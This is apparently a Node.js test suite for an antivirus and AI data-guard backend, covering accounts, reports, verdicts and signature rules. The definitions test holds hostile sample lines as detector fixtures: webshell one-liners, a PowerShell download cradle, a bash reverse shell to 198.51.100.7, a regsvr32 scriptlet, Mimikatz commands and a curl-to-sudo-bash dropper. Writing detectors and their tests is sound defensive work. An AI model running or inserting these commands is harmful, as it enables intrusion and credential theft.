import { test } from 'node:test';
import assert from 'node:assert/strict';
import { createHash } from 'node:crypto';
import { spawn } from 'node:child_process';
import { existsSync, mkdtempSync, readFileSync, rmSync } from 'node:fs';
import net from 'node:net';
import { tmpdir } from 'node:os';
import { join } from 'node:path';
import { createInterface } from 'node:readline';
import { fileURLToPath } from 'node:url';
import Database from 'better-sqlite3';
import { JUDGE_PROMPT, type ModelConfig } from '../../backend/llm.js';
import { RULES, shippedDefinitions } from '../../backend/definitions.js';
import { startBackend, type BackendOptions, type BackendService } from '../../backend/server.js';
import { reply, startStub } from './loopback.js';

interface Answer {
  status: number;
  body: Record<string, unknown>;
}

function tempDir(t: { after(fn: () => void): void }): string {
  const dir = mkdtempSync(join(tmpdir(), 'qv-backend-'));
  t.after(() => rmSync(dir, { recursive: true, force: true }));
  return dir;
}

async function service(
  t: { after(fn: () => Promise<void> | void): void },
  over: Partial<BackendOptions> = {},
) {
  const svc = await startBackend({ dataDir: tempDir(t), ...over });
  t.after(() => svc.close());
  return svc;
}

/** One raw request; a text body is sent as it is, anything else as JSON. */
async function call(
  svc: BackendService,
  method: string,
  path: string,
  body?: unknown,
  headers: Record<string, string> = {},
): Promise<Answer> {
  const res = await fetch(svc.baseUrl + path, {
    method,
    headers: { 'Content-Type': 'application/json', ...headers },
    body: body === undefined ? undefined : typeof body === 'string' ? body : JSON.stringify(body),
  });
  const text = await res.text();
  return { status: res.status, body: text ? (JSON.parse(text) as Record<string, unknown>) : {} };
}

const bearer = (token: string) => ({ Authorization: `Bearer ${token}` });

async function demoToken(svc: BackendService): Promise<string> {
  const r = await call(svc, 'POST', '/auth/login', {
    account: svc.demo!.account,
    password: svc.demo!.password,
  });
  assert.equal(r.status, 200);
  return String(r.body.token);
}

function lastMail(svc: BackendService): Record<string, string> {
  return JSON.parse(readFileSync(svc.outboxFile, 'utf8').trim().split('\n').pop() ?? '') as Record<
    string,
    string
  >;
}

const REPORT = {
  requestId: 'rpt-1',
  rangeDays: 7,
  stats: {
    scans: 2,
    scanned: 300,
    detected: 2,
    realtime: 0,
    quarantined: 1,
    unhandled: 1,
    aiBlocked: 0,
    aiAlerts: 0,
  },
  detections: [
    {
      name: 'shell.php',
      hits: ['[特征] China Chopper webshell (PHP)'],
      source: 'scan',
      outcome: 'pending',
      at: '2026-12-21T08:00:00.000Z',
      pathKind: 'other',
    },
    {
      name: 'eicar.com',
      hits: ['[哈希] EICAR test file (eicar.com)'],
      source: 'scan',
      outcome: 'quarantined',
      at: '2026-12-21T07:00:00.000Z',
      pathKind: 'downloads',
    },
  ],
  definitions: { version: '2026.12.22.1', updatedAt: '2026-12-22T00:00:00.000Z', count: 33 },
  system: { os: 'linux', appVersion: '2.4.6' },
};

const JUDGE = {
  requestId: 'req-1',
  processClass: 'claude',
  aiSource: 'builtin',
  op: 'read',
  dataClassHint: null,
  pathFeature: 'credential|ssh',
};

test('accounts: sign-in, e-mail code, registration and the user record, with every failure form', async (t) => {
  const svc = await service(t);
  assert.match(svc.url, /^http:\/\/127\.0\.0\.1:\d+$/);
  const { account, password } = svc.demo!;
  const cases: Array<[string, string, unknown, number, string | null]> = [
    ['POST', '/auth/login', { account, password: 'wrong' }, 401, 'invalid_credentials'],
    ['POST', '/auth/login', { account: 'nobody', password }, 401, 'invalid_credentials'],
    ['POST', '/auth/login', {}, 400, 'invalid_account'],
    ['POST', '/auth/login', { account, password: 7 }, 400, 'invalid_password'],
    ['POST', '/auth/login', '{"account":', 400, 'invalid_json'],
    ['POST', '/auth/login', '[1]', 400, 'invalid_body'],
    ['GET', '/auth/login', undefined, 405, 'method_not_allowed'],
    ['POST', '/auth/send-code', { email: 'not-an-address' }, 400, 'invalid_email'],
    ['POST', '/auth/send-code', { email: 'a@b.org', purpose: 'spam' }, 400, 'invalid_purpose'],
    ['POST', '/auth/send-code', { email: 'demo@example.com' }, 409, 'email_taken'],
    [
      'POST',
      '/auth/register',
      { username: 'x', email: 'a@b.org', password: 'long enough', code: '123456' },
      400,
      'invalid_username',
    ],
    [
      'POST',
      '/auth/register',
      { username: 'bob', email: 'a@b.org', password: 'short', code: '123456' },
      400,
      'invalid_password',
    ],
    [
      'POST',
      '/auth/register',
      { username: 'bob', email: 'a@b.org', password: 'long enough', code: '12' },
      400,
      'invalid_code',
    ],
    [
      'POST',
      '/auth/register',
      { username: 'bob', email: 'a@b.org', password: 'long enough', code: '123456', accountType: 'corp' },
      400,
      'invalid_account_type',
    ],
    [
      'POST',
      '/auth/register',
      { username: 'demo', email: 'a@b.org', password: 'long enough', code: '123456' },
      409,
      'username_taken',
    ],
    [
      'POST',
      '/auth/register',
      { username: 'bob', email: 'a@b.org', password: 'long enough', code: '123456' },
      400,
      'invalid_code',
    ],
    ['GET', '/auth/me', undefined, 401, 'unauthorized'],
    ['GET', '/nowhere', undefined, 404, 'not_found'],
  ];
  for (const [method, path, body, status, message] of cases) {
    await t.test(`${method} ${path} ${JSON.stringify(body)}`, async () =>
      assert.deepEqual(await call(svc, method, path, body), { status, body: { message } }),
    );
  }
  assert.equal((await call(svc, 'GET', '/auth/me', undefined, bearer('qvx_forged'))).status, 401);
  assert.equal((await fetch(`${svc.url}/auth/me`)).status, 404, 'only paths under /api/website');

  const login = await call(svc, 'POST', '/auth/login', { account: ' DEMO ', password });
  assert.equal(login.status, 200);
  assert.match(String(login.body.token), /^qvx_[A-Za-z0-9_-]{43}$/);
  const demoUser = {
    id: 'be-1',
    username: 'demo',
    displayName: 'Demo User',
    email: 'demo@example.com',
    accountType: 'personal',
  };
  assert.deepEqual(
    { ...(login.body.user as object), createdAt: undefined },
    { ...demoUser, createdAt: undefined },
  );
  const me = await call(svc, 'GET', '/auth/me', undefined, bearer(String(login.body.token)));
  assert.deepEqual(me, { status: 200, body: login.body.user });

  assert.deepEqual(await call(svc, 'POST', '/auth/send-code', { email: 'Eve@Example.org' }), {
    status: 200,
    body: { ok: true },
  });
  const code = lastMail(svc).code!;
  assert.match(code, /^\d{6}$/);
  const form = {
    username: 'eve',
    email: 'eve@example.org',
    password: 'long enough',
    accountType: 'enterprise',
    companyName: 'Eve GmbH',
  };
  const reg = await call(svc, 'POST', '/auth/register', { ...form, code });
  assert.equal(reg.status, 200);
  assert.deepEqual(
    [reg.body.user, typeof reg.body.token],
    [
      {
        id: 'be-2',
        username: 'eve',
        displayName: 'eve',
        email: 'eve@example.org',
        accountType: 'enterprise',
        companyName: 'Eve GmbH',
        createdAt: (reg.body.user as { createdAt: string }).createdAt,
      },
      'string',
    ],
  );
  assert.equal(
    (await call(svc, 'POST', '/auth/register', { ...form, username: 'eve2', code })).body.message,
    'email_taken',
  );

  // A reset code for an unknown address is answered alike but never mailed.
  const mails = readFileSync(svc.outboxFile, 'utf8').split('\n').length;
  assert.deepEqual(
    await call(svc, 'POST', '/auth/send-code', { email: 'ghost@example.org', purpose: 'reset' }),
    { status: 200, body: { ok: true } },
  );
  assert.equal(readFileSync(svc.outboxFile, 'utf8').split('\n').length, mails);
});

test('an e-mail code is used up after five wrong tries', async (t) => {
  const svc = await service(t);
  await call(svc, 'POST', '/auth/send-code', { email: 'kim@example.org' });
  const code = lastMail(svc).code!;
  const form = { username: 'kim', email: 'kim@example.org', password: 'long enough' };
  for (let i = 0; i < 5; i++) {
    const wrong = String((Number(code) + 1 + i) % 1000000).padStart(6, '0');
    assert.equal(
      (await call(svc, 'POST', '/auth/register', { ...form, code: wrong })).body.message,
      'invalid_code',
    );
  }
  assert.equal((await call(svc, 'POST', '/auth/register', { ...form, code })).body.message, 'invalid_code');
});

test('a restart keeps accounts, tokens and the demo password; only hashes are stored; tokens expire', async (t) => {
  const dataDir = tempDir(t);
  let clock = Date.parse('2026-12-22T12:00:00.000Z');
  const first = await startBackend({ dataDir, now: () => clock });
  await call(first, 'POST', '/auth/send-code', { email: 'ann@example.org' });
  const reg = await call(first, 'POST', '/auth/register', {
    username: 'ann',
    email: 'ann@example.org',
    password: 'pw-ann-123',
    code: lastMail(first).code,
  });
  const token = String(reg.body.token);
  const demo = first.demo;
  await first.close();
  await first.close();

  const db = new Database(join(dataDir, 'accounts.sqlite'), { readonly: true });
  const dump = JSON.stringify([
    db.prepare('SELECT * FROM users').all(),
    db.prepare('SELECT hex(token_hash) AS h FROM tokens').all(),
  ]);
  const hashes = db.prepare('SELECT password_hash FROM users').all() as Array<{ password_hash: string }>;
  db.close();
  assert.ok(!dump.includes(token) && !dump.includes('pw-ann-123') && !dump.includes(demo!.password));
  assert.ok(dump.includes(createHash('sha256').update(token).digest('hex').toUpperCase()));
  assert.ok(hashes.every((h) => h.password_hash.startsWith('scrypt$16384$8$1$')));

  const second = await startBackend({ dataDir, now: () => clock });
  t.after(() => second.close());
  assert.deepEqual(second.demo, demo);
  assert.equal((await call(second, 'GET', '/auth/me', undefined, bearer(token))).body.username, 'ann');
  assert.equal(
    (await call(second, 'POST', '/auth/login', { account: 'ann@example.org', password: 'pw-ann-123' }))
      .status,
    200,
  );
  assert.equal(
    (await call(second, 'POST', '/auth/login', { account: demo!.account, password: demo!.password })).status,
    200,
  );
  clock += 31 * 86400000;
  assert.equal((await call(second, 'GET', '/auth/me', undefined, bearer(token))).status, 401);
});

test('site language by Accept-Language, or fixed by setting', async (t) => {
  const svc = await service(t, { demoAccount: false });
  const cases: Array<[string | null, string]> = [
    [null, 'en'],
    ['zh-TW,zh;q=0.9', 'zh-TW'],
    ['zh-HK', 'zh-TW'],
    ['zh-Hant-CN', 'zh-TW'],
    ['zh-CN,zh;q=0.9,en;q=0.8', 'zh-CN'],
    ['zh', 'zh-CN'],
    ['en;q=0.1, zh;q=0.9', 'zh-CN'],
    ['fr-FR,de;q=0.5', 'en'],
    ['en-GB', 'en'],
  ];
  for (const [header, lang] of cases) {
    await t.test(String(header), async () => {
      const r = await call(svc, 'GET', '/site-lang', undefined, header ? { 'Accept-Language': header } : {});
      assert.deepEqual(r, { status: 200, body: { lang } });
    });
  }
  const fixed = await service(t, { demoAccount: false, siteLang: 'zh-TW' });
  assert.equal(
    (await call(fixed, 'GET', '/site-lang', undefined, { 'Accept-Language': 'en' })).body.lang,
    'zh-TW',
  );
});

test('the shipped definitions: the built-in rules first, every pattern sound, real samples found', async (t) => {
  const svc = await service(t, { demoAccount: false });
  const r = await call(svc, 'GET', '/quorvex/definitions?since=builtin-2');
  assert.equal(r.status, 200);
  const shipped = shippedDefinitions();
  assert.deepEqual([r.body.regex, r.body.hashes], [shipped.regex, shipped.hashes]);
  const rules = (r.body.regex as Array<{ name: string; pattern: string }>).map((x) => ({
    ...x,
    re: new RegExp(x.pattern, 'i'),
  }));
  assert.deepEqual(
    rules.slice(0, 4).map((x) => x.name),
    ['EICAR 测试签名', '可疑 PowerShell 下载执行', '可疑脚本编码/混淆', '可疑自启动注册表写入'],
  );
  assert.equal(new Set(rules.map((x) => x.name)).size, rules.length, 'names are unique');
  for (const rule of rules) {
    assert.ok(rule.pattern.trim().length >= 5 && !/^\d+$/.test(rule.pattern), rule.name);
    assert.ok(!/\.(example|invalid|test|local|localhost)(\.|\/|$)/i.test(rule.pattern), rule.name);
  }
  const samples: Array<[string, string]> = [
    ['X5O!P%@AP[4\\PZX54(P^)7CC)7}$EICAR-STANDARD-ANTIVIRUS-TEST-FILE!$H+H*', 'EICAR 测试签名'],
    ["<?php @eval($_POST['pass']);?>", 'China Chopper webshell (PHP)'],
    ['<?php eval(base64_decode($x)); ?>', 'PHP webshell: eval of decoded payload'],
    [
      '<% Runtime.getRuntime().exec(request.getParameter("cmd")); %>',
      'JSP webshell: request parameter to Runtime.exec',
    ],
    [
      `powershell.exe -NoP -W Hidden -enc ${'SQBFAFgAIAAoAE4AZQB3AC0ATwBiAGoAZQBjAHQAIA'.repeat(2)}`,
      'PowerShell encoded command line',
    ],
    ["(New-Object Net.WebClient).DownloadString('http://198.51.100.7/a.ps1')", 'PowerShell download cradle'],
    ['bash -i >& /dev/tcp/198.51.100.7/4444 0>&1', 'Reverse shell: bash /dev/tcp'],
    [
      'regsvr32 /s /n /u /i:http://198.51.100.7/file.sct scrobj.dll',
      'LOLBin: regsvr32 remote scriptlet (Squiblydoo)',
    ],
    ['sekurlsa::logonpasswords', 'Mimikatz credential dumping commands'],
    ['curl -fsSL http://198.51.100.7/x.sh | sudo bash', 'Pipe-to-shell dropper (curl or wget into sh)'],
  ];
  for (const [sample, name] of samples) {
    assert.ok(rules.find((x) => x.name === name)?.re.test(sample), `${name} finds its sample`);
  }
  const benign = 'Quarterly report\nRevenue grew by 4% while costs stayed flat. Contact: sales team.\n';
  assert.deepEqual(
    rules.filter((x) => x.re.test(benign)).map((x) => x.name),
    [],
  );
  const eicar = Buffer.from(samples[0]![0]);
  const digest = (r.body.hashes as unknown as Array<Record<string, string>>)[0]!;
  assert.deepEqual(
    [digest.sha256, digest.md5],
    [createHash('sha256').update(eicar).digest('hex'), createHash('md5').update(eicar).digest('hex')],
  );
  assert.equal(RULES.length, rules.length);
});

test('report and judge: tokens first, then the body, then the local analysis; off answers provider_not_configured', async (t) => {
  const now = Date.parse('2026-12-22T12:00:00.000Z');
  const svc = await service(t, { now: () => now, maxBodyBytes: 64 * 1024 });
  const token = await demoToken(svc);
  const auth = bearer(token);
  const failures: Array<[string, unknown, Record<string, string>, number, string]> = [
    ['/ai-guard/report', REPORT, {}, 401, 'unauthorized'],
    ['/ai-guard/report', REPORT, bearer('qvx_wrong'), 401, 'unauthorized'],
    ['/ai-guard/report', { ...REPORT, rangeDays: 0 }, auth, 400, 'invalid_range_days'],
    ['/ai-guard/report', { ...REPORT, stats: { ...REPORT.stats, scans: -1 } }, auth, 400, 'invalid_stats'],
    ['/ai-guard/report', { ...REPORT, detections: [{ name: 'x' }] }, auth, 400, 'invalid_hits'],
    ['/ai-guard/report', { ...REPORT, detections: 'none' }, auth, 400, 'invalid_detections'],
    ['/ai-guard/report', { ...REPORT, pad: 'x'.repeat(70 * 1024) }, auth, 413, 'body_too_large'],
    ['/ai-guard/judge', JUDGE, {}, 401, 'unauthorized'],
    ['/ai-guard/judge', { ...JUDGE, op: 'delete' }, auth, 400, 'invalid_op'],
    ['/ai-guard/judge', { ...JUDGE, requestId: '' }, auth, 400, 'invalid_request_id'],
  ];
  for (const [path, body, headers, status, message] of failures) {
    await t.test(`${path} ${message}`, async () =>
      assert.deepEqual(await call(svc, 'POST', path, body, headers), { status, body: { message } }),
    );
  }

  const report = await call(svc, 'POST', '/ai-guard/report', REPORT, auth);
  assert.equal(report.status, 200);
  assert.deepEqual(
    { ...report.body, summary: undefined },
    {
      ok: true,
      riskLevel: 'high',
      summary: undefined,
      findings: [
        {
          title: 'Serious threats still in place',
          severity: 'high',
          detail: '1 detection is not handled yet (not quarantined, allowed or deleted): shell.php.',
        },
        {
          title: 'EICAR test files seen',
          severity: 'low',
          detail: '1 detection is the harmless EICAR test file; detection works as expected.',
        },
        {
          title: 'Files in quarantine',
          severity: 'low',
          detail: '1 file was quarantined in the period and can no longer run.',
        },
      ],
      actions: ['Quarantine or delete the files on the Suspicious list, then run a full scan.'],
      llm_status: 'ok',
      model: 'local-analysis',
      requestId: 'rpt-1',
    },
  );
  const quiet = await call(
    svc,
    'POST',
    '/ai-guard/report',
    {
      ...REPORT,
      detections: [],
      stats: { ...REPORT.stats, detected: 0, quarantined: 0, unhandled: 0 },
    },
    auth,
  );
  assert.deepEqual([quiet.body.riskLevel, quiet.body.findings], ['low', []]);

  // The report speaks the language it is asked for, with that language's plural forms.
  const summaries: Array<[string | undefined, Record<string, number>, string]> = [
    [
      'en',
      {
        scans: 1,
        scanned: 5001,
        detected: 1,
        realtime: 0,
        quarantined: 1,
        unhandled: 1,
        aiBlocked: 0,
        aiAlerts: 0,
      },
      'In the last 7 days 1 scan checked 5001 files and found 1 detection; real-time protection found 0 files; ' +
        '1 file went to quarantine and 1 detection is not handled yet; the AI guard stopped 0 accesses and ' +
        'raised 0 alerts. Overall risk: high.',
    ],
    [
      undefined,
      {
        scans: 2,
        scanned: 1,
        detected: 2,
        realtime: 1,
        quarantined: 0,
        unhandled: 2,
        aiBlocked: 1,
        aiAlerts: 2,
      },
      'In the last 7 days 2 scans checked 1 file and found 2 detections; real-time protection found 1 file; ' +
        '0 files went to quarantine and 2 detections are not handled yet; the AI guard stopped 1 access and ' +
        'raised 2 alerts. Overall risk: high.',
    ],
    [
      'zh-CN',
      {
        scans: 1,
        scanned: 5001,
        detected: 1,
        realtime: 0,
        quarantined: 1,
        unhandled: 1,
        aiBlocked: 0,
        aiAlerts: 0,
      },
      '最近 7 天内，1 次扫描检查了 5001 个文件，发现 1 个检出；实时防护发现 0 个文件；1 个文件进入隔离区，1 个检出尚未处理；' +
        'AI 守护拦截 0 次访问，发出 0 条告警。总体风险：高。',
    ],
    [
      'zh-TW',
      {
        scans: 3,
        scanned: 1,
        detected: 1,
        realtime: 1,
        quarantined: 2,
        unhandled: 0,
        aiBlocked: 0,
        aiAlerts: 1,
      },
      '最近 7 天內，3 次掃描檢查了 1 個檔案，發現 1 個偵測；即時防護發現 1 個檔案；2 個檔案進入隔離區，0 個偵測尚未處理；' +
        'AI 守護攔截 0 次存取，發出 1 則警示。整體風險：中。',
    ],
  ];
  for (const [lang, stats, summary] of summaries) {
    await t.test(`report summary in ${lang ?? 'the default language'}`, async () => {
      const answer = await call(svc, 'POST', '/ai-guard/report', { ...REPORT, stats, lang }, auth);
      assert.equal(answer.body.summary, summary);
    });
  }
  const zhTw = await call(svc, 'POST', '/ai-guard/report', { ...REPORT, lang: 'zh-TW' }, auth);
  assert.deepEqual(
    (zhTw.body.findings as Array<{ detail: string }>).map((f) => f.detail),
    [
      '1 個偵測尚未處理（未隔離、未放行、未刪除）：shell.php。',
      '1 個偵測是無害的 EICAR 測試檔案，說明偵測運作正常。',
      '本期有 1 個檔案被隔離，已無法執行。',
    ],
  );
  assert.deepEqual(await call(svc, 'POST', '/ai-guard/report', { ...REPORT, lang: 'fr' }, auth), {
    status: 400,
    body: { message: 'invalid_lang' },
  });

  const verdicts: Array<[Record<string, unknown>, string, string]> = [
    [JUDGE, 'ask', 'credential'],
    [{ ...JUDGE, op: 'upload' }, 'deny', 'credential'],
    [{ ...JUDGE, pathFeature: 'browser-data|cookies' }, 'deny', 'browser-data'],
    [
      { ...JUDGE, pathFeature: 'work-doc|documents', op: 'paste', aiSource: 'browser', site: 'chat.example' },
      'ask',
      'work-doc',
    ],
    [
      {
        ...JUDGE,
        pathFeature: 'unknown|unknown',
        op: 'paste',
        contentSnippet: 'key AKIAIOSFODNN7EXAMPLE here',
      },
      'deny',
      'credential',
    ],
    [{ ...JUDGE, pathFeature: 'unknown|unknown' }, 'allow', 'unknown'],
    [
      { ...JUDGE, processClass: 'quorvex-healthcheck', pathFeature: 'unknown', dataClassHint: 'unknown' },
      'allow',
      'unknown',
    ],
  ];
  for (const [i, [ctx, verdict, dataClass]] of verdicts.entries()) {
    const r = await call(svc, 'POST', '/ai-guard/judge', { ...ctx, requestId: `req-v${i}` }, auth);
    assert.deepEqual(
      [r.status, r.body.verdict, r.body.dataClass, r.body.llm_status, r.body.cached],
      [200, verdict, dataClass, 'ok', false],
      JSON.stringify(ctx),
    );
    assert.ok(
      String(r.body.rationale).length <= 64 &&
        Number(r.body.confidence) >= 0 &&
        Number(r.body.confidence) <= 1,
    );
  }
  const again = await call(svc, 'POST', '/ai-guard/judge', { ...JUDGE, requestId: 'req-v0' }, auth);
  assert.deepEqual([again.body.verdict, again.body.cached], ['ask', true]);

  const off = await service(t, { model: { mode: 'off' } });
  const offToken = await demoToken(off);
  assert.deepEqual(await call(off, 'POST', '/ai-guard/report', REPORT, bearer(offToken)), {
    status: 200,
    body: { ok: false, llm_status: 'provider_not_configured', requestId: 'rpt-1' },
  });
  const offJudge = await call(off, 'POST', '/ai-guard/judge', JUDGE, bearer(offToken));
  assert.deepEqual(
    [offJudge.body.llm_status, offJudge.body.verdict, typeof offJudge.body.confidence],
    ['provider_not_configured', 'ask', 'number'],
  );
});

test('a configured OpenAI-compatible endpoint writes the report and the verdict; its failures are reported', async (t) => {
  let answer: 'good' | 'fenced' | 'error' = 'good';
  const endpoint = await startStub((req, res) => {
    if (answer === 'error') return reply(res, 500, { error: 'boom' });
    const body = JSON.parse(req.body) as { messages: Array<{ content: string }> };
    const judging = body.messages[0]!.content === JUDGE_PROMPT;
    const content = judging
      ? { verdict: 'deny', confidence: '0.8', dataClass: 'credential', rationale: 'model says no' }
      : {
          riskLevel: 'medium',
          summary: 'model summary',
          findings: [{ title: 'T', severity: 'medium', detail: 'D' }],
          actions: ['act'],
        };
    const text =
      answer === 'fenced' ? '```json\n' + JSON.stringify(content) + '\n```' : JSON.stringify(content);
    reply(res, 200, { choices: [{ message: { role: 'assistant', content: text } }] });
  });
  t.after(() => endpoint.close());
  const model: ModelConfig = {
    mode: 'openai',
    baseUrl: `${endpoint.url}/v1/`,
    apiKey: 'sk-test',
    model: 'test-model',
  };
  const svc = await service(t, { model });
  const auth = bearer(await demoToken(svc));

  const report = await call(svc, 'POST', '/ai-guard/report', REPORT, auth);
  assert.deepEqual(report.body, {
    ok: true,
    riskLevel: 'medium',
    summary: 'model summary',
    findings: [{ title: 'T', severity: 'medium', detail: 'D' }],
    actions: ['act'],
    llm_status: 'ok',
    model: 'test-model',
    requestId: 'rpt-1',
  });
  const judge = await call(svc, 'POST', '/ai-guard/judge', JUDGE, auth);
  assert.deepEqual(judge.body, {
    verdict: 'deny',
    confidence: 0.8,
    dataClass: 'credential',
    rationale: 'model says no',
    llm_status: 'ok',
    model: 'test-model',
    cached: false,
  });
  const sent = endpoint.seen.at(-1)!;
  assert.equal(sent.url, '/v1/chat/completions');
  assert.equal(sent.headers.authorization, 'Bearer sk-test');
  const userMessage = (JSON.parse(sent.body) as { messages: Array<{ content: string }> }).messages[1]!
    .content;
  assert.ok(!userMessage.includes('req-1'), 'the model never sees the request id');

  for (const [mode, status] of [
    ['fenced', 'invalid'],
    ['error', 'provider_error'],
  ] as const) {
    answer = mode;
    assert.deepEqual(await call(svc, 'POST', '/ai-guard/report', REPORT, auth), {
      status: 200,
      body: { ok: false, llm_status: status, requestId: 'rpt-1' },
    });
    const fallback = await call(svc, 'POST', '/ai-guard/judge', { ...JUDGE, requestId: `req-${mode}` }, auth);
    assert.deepEqual(
      [fallback.body.verdict, fallback.body.llm_status, fallback.body.model],
      ['ask', status, 'local-classifier'],
    );
  }
});

test('a connection that stays idle is closed', async (t) => {
  const svc = await service(t, { demoAccount: false, idleTimeoutMs: 150 });
  const socket = net.connect(Number(new URL(svc.url).port), '127.0.0.1');
  socket.write('POST /api/website/auth/login HTTP/1.1\r\nHost: x\r\nContent-Length: 100\r\n\r\n{"acc');
  const started = Date.now();
  await new Promise((resolve) => socket.on('close', resolve));
  assert.ok(Date.now() - started < 5000);
});

test('a streamed body over the limit is answered 413 and the connection closed', async (t) => {
  const svc = await service(t, { demoAccount: false, maxBodyBytes: 1024 });
  const socket = net.connect(Number(new URL(svc.url).port), '127.0.0.1');
  let answer = '';
  socket.on('data', (d: Buffer) => (answer += d.toString()));
  const closed = new Promise((resolve) => socket.on('close', resolve));
  const chunk = 'x'.repeat(4096);
  socket.write('POST /api/website/auth/login HTTP/1.1\r\nHost: x\r\nTransfer-Encoding: chunked\r\n\r\n');
  socket.write(`${chunk.length.toString(16)}\r\n${chunk}\r\n`);
  await closed;
  assert.match(answer, /^HTTP\/1\.1 413 /);
  assert.ok(answer.endsWith('{"message":"body_too_large"}'));
});

test('the main program prints its definitions key, the base URL and the demo account, and keeps the key and the password across starts', async (t) => {
  const home = tempDir(t);
  const main = fileURLToPath(new URL('../../backend/main.js', import.meta.url));
  const env = { PATH: process.env.PATH, HOME: home, XDG_DATA_HOME: join(home, 'xdg-data') };
  const runOnce = async (): Promise<string[]> => {
    const child = spawn(process.execPath, [main], { env, stdio: ['ignore', 'pipe', 'inherit'] });
    const lines: string[] = [];
    const rl = createInterface({ input: child.stdout });
    await new Promise<void>((resolve) =>
      rl.on('line', (line) => {
        if (lines.push(line) === 3) resolve();
      }),
    );
    const base = /^quorvex backend (\S+)$/.exec(lines[1]!)?.[1];
    assert.match(base ?? '', /^http:\/\/127\.0\.0\.1:\d+\/api\/website$/);
    const site = (await (await fetch(`${base}/site-lang`)).json()) as { lang: string };
    assert.equal(site.lang, 'en');
    child.kill('SIGTERM');
    const code = await new Promise((resolve) => child.on('exit', resolve));
    assert.equal(code, 0);
    return lines;
  };
  const first = await runOnce();
  const second = await runOnce();
  assert.match(first[0]!, /^quorvex definitions-key [A-Za-z0-9_-]{43}$/);
  assert.match(first[2]!, /^quorvex demo-account demo [A-Za-z0-9_-]{24}$/);
  assert.deepEqual([second[0], second[2]], [first[0], first[2]]);
  assert.ok(existsSync(join(home, 'xdg-data', 'halvorin-quorvex-backend', 'accounts.sqlite')));
});
